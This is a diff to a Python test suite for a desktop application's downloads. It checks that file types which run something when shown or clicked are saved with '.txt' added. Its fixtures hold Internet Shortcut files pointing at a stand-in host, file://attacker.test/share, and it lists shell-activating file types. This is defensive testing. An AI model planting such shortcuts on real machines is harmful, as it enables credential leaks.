@@ -6,7 +6,9 @@ server's or the page's name and their exact bytes; a second export of the same n
 attachment, its blob, the web application's file asked for by it) are cancelled and land
 nowhere. A notification service of the test's own, on a private session bus, is told
 "report.csv saved to Exports" with an "Open folder" action; invoking the action hands the
-folder's file: address to the system's handler (the opener capture). Without any session bus
+folder's file: address to the system's handler (the opener capture). Files that act when their
+folder is shown or they are clicked (.url, .lnk, .desktop, desktop.ini, …) are saved with ".txt"
+added, and their notification says why. Without any session bus
 the downloads still land (in HOME/Downloads when no download folder is set) and nothing waits."""
 import json
 import os
@@ -62,6 +64,16 @@ LOG_STARTED = r'\[INFO\]\[orlune_desktop_lib::navigation\] Download started: (\S
 LOG_FAILED = r'\[INFO\]\[orlune_desktop_lib::navigation\] Download failed: (\S+): (.+)$'
 LOG_REFUSED = (r'\[DEBUG\]\[orlune_desktop_lib::navigation\] Download of (\S+) cancelled: '
                r'not started by the web application$')
+
+
+# Files that act when their folder is shown or they are clicked, each as the server names it.
+DANGEROUS = ['site.url', 'Report.LNK', 'explorer.scf', 'pinned.website', 'Documents.library-ms',
+             'share.searchConnector-ms', 'wifi.settingcontent-ms', 'desktop.ini', 'evil.desktop',
+             'photos.directory']
+DANGEROUS_PAGE = """<!doctype html><html><head><title>dangerous</title><script>%s
+report({page: 'dangerous'});
+</script></head><body>%s</body></html>""" % (REPORT_JS, ''.join(  # each frame's attachment is one download
+    '<iframe src="/export/danger/%d"></iframe>' % i for i in range(len(DANGEROUS))))
 
 
 class BrokenServer:
@@ -206,6 +218,39 @@ class Downloads(ProgramTestCase):
         self.assertEqual([n['summary'] for n in service.notifications()],
                          ['report.csv saved to Exports', 'report (1).csv saved to Exports',
                           'report (2).csv saved to Exports'], 'no notification for the failed download')
+        self.assertEqual(self.close_main_window(program), 0)
+
+    def test_files_that_act_when_shown_are_saved_with_txt_added_and_the_notification_says_so(self):
+        downloads = os.path.join(self.home, 'Downloads')
+        self.web.add_page('/login', DANGEROUS_PAGE)
+        bodies = {}
+        for i, name in enumerate(DANGEROUS):
+            bodies[name] = ('[InternetShortcut]\r\nURL=file://attacker.test/share/%d\r\n' % i).encode()
+            self.web.add_page('/export/danger/%d' % i, bodies[name], content_type='application/octet-stream',
+                              headers={'Content-Disposition': 'attachment; filename="%s"' % name})
+        service = NotificationService(self.folder)
+        self.addCleanup(service.stop)
+        service.wait(lambda line: line == 'ready', 'start')
+        env = self.environment()
+        env['DBUS_SESSION_BUS_ADDRESS'] = service.address
+        program = self.start_program([PROGRAM], env=env)
+        self.web.wait_report(lambda host, r: r.get('page') == 'dangerous', timeout=60)
+        self.wait_for('every download', lambda: len(program.matching(LOG_FINISHED)) == len(DANGEROUS), timeout=60)
+
+        self.assertEqual(sorted(os.listdir(downloads)), sorted(name + '.txt' for name in DANGEROUS),
+                         'none under its own name, nothing else')
+        for name, body in bodies.items():
+            with open(os.path.join(downloads, name + '.txt'), 'rb') as saved:
+                self.assertEqual(saved.read(), body, name)
+        started = sorted(m.group(2) for _, m in program.matching_timed(LOG_STARTED))
+        self.assertEqual(started, sorted(os.path.join(downloads, name + '.txt') for name in DANGEROUS),
+                         'the name is chosen before a byte is written')
+        for name in DANGEROUS:
+            service.wait(lambda line, name=name: '"%s.txt saved to Downloads"' % name in line, name)
+        for notification in service.notifications():
+            self.assertEqual(notification['body'],
+                             downloads + '\n".txt" was added to the name: a file of this kind can run '
+                             'something as soon as its folder is shown or it is clicked.', notification['summary'])
         self.assertEqual(self.close_main_window(program), 0)
 
     def test_without_a_session_bus_downloads_land_in_home_downloads(self):
